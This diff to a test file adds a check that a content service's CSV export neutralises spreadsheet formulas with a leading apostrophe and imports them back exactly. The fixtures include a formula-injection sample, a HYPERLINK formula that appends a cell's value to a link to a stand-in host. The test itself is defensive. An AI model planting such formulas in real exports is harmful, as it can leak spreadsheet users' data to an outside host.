@@ -3,6 +3,7 @@ import { cpSync, mkdtempSync, readdirSync, readFileSync, rmSync, writeFileSync }
 import { tmpdir } from 'node:os';
 import { join } from 'node:path';
 import { fileURLToPath } from 'node:url';
+import { parse as parseCsv } from 'csv-parse/sync';
 import SQLite from 'better-sqlite3';
 import { Kysely, PostgresDialect, SqliteDialect } from 'kysely';
 import pg from 'pg';
@@ -202,6 +203,47 @@ describe.each(legs())('content import and export on %s', (leg) => {
     expect(result.err).toContain('shops.csv line 2, cover: "pictures/lake.jpg" is not a whole JPEG, PNG or WebP picture');
     expect(result.err).toContain('staff.csv line 2, portrait: the picture "pictures/partner.png" is 20000×20000 pixels; at most 10000 a side and 100 million in all');
     expect(await snapshot(service)).toEqual(empty);
+  });
+
+  it('CSV cells that a spreadsheet would run as formulas are exported with a leading \', and imported back exactly', async () => {
+    const dir = tempDir();
+    writeFileSync(join(dir, 'content.json'), JSON.stringify({ shops: 'shops.csv', staff: 'staff.csv' }));
+    writeFileSync(
+      join(dir, 'shops.csv'),
+      'code,name,address,mobile,intro\n' +
+        's1,"=HYPERLINK(""http://x.example/?""&A1,""点我"")",+86 北京,+86 10 6887 1201,-减价\n' +
+        `s2,@SUM(A1:A9),"'\t制表开头",,'plain\n`,
+    );
+    writeFileSync(join(dir, 'staff.csv'), `code,shop,name,post,wx,intro\ns1-a,s1,王思远,=2*3,-wx_id,"'\r回车开头"\ns1-b,s1,@李雨桐,+顾问,"'@wx","'-减号"\n`);
+    const first = await fresh();
+    expect(await admin(first, 'import', join(dir, 'content.json'))).toMatchObject({ code: 0 });
+    const rows = async (service: TestService) => [
+      await service.sql('SELECT code, name, address, mobile, intro FROM shops ORDER BY code'),
+      await service.sql('SELECT code, name, post, wx, intro FROM staff ORDER BY code'),
+    ];
+    const imported = await rows(first);
+    expect(imported).toEqual([
+      [
+        { code: 's1', name: '=HYPERLINK("http://x.example/?"&A1,"点我")', address: '+86 北京', mobile: '+86 10 6887 1201', intro: '-减价' },
+        { code: 's2', name: '@SUM(A1:A9)', address: '\t制表开头', mobile: '', intro: "'plain" },
+      ],
+      [
+        { code: 's1-a', name: '王思远', post: '=2*3', wx: '-wx_id', intro: '\r回车开头' },
+        { code: 's1-b', name: '@李雨桐', post: '+顾问', wx: '@wx', intro: '-减号' },
+      ],
+    ]);
+    const folder = join(tempDir(), 'export');
+    expect(await admin(first, 'export', folder)).toMatchObject({ code: 0 });
+    const cells = ['shops.csv', 'staff.csv'].flatMap((file) =>
+      (parseCsv(readFileSync(join(folder, file), 'utf8').replace(/^\uFEFF/, '')) as string[][]).slice(1).flat(),
+    );
+    expect(cells.filter((c) => /^[=+\-@\t\r]/.test(c))).toEqual([]);
+    expect(cells.filter((c) => c.startsWith("'")).sort()).toEqual(
+      ["'=HYPERLINK(\"http://x.example/?\"&A1,\"点我\")", "'+86 北京", "'+86 10 6887 1201", "'-减价", "'@SUM(A1:A9)", "'\t制表开头", "'plain", "'=2*3", "'-wx_id", "'\r回车开头", "'@李雨桐", "'+顾问", "'@wx", "'-减号"].sort(),
+    );
+    const second = await fresh();
+    expect(await admin(second, 'import', folder)).toMatchObject({ code: 0 });
+    expect(await rows(second)).toEqual(imported);
   });
 
   it('an edited price and address update in place; an appointment keeps pointing at the same activity, also once it is hidden', async () => {
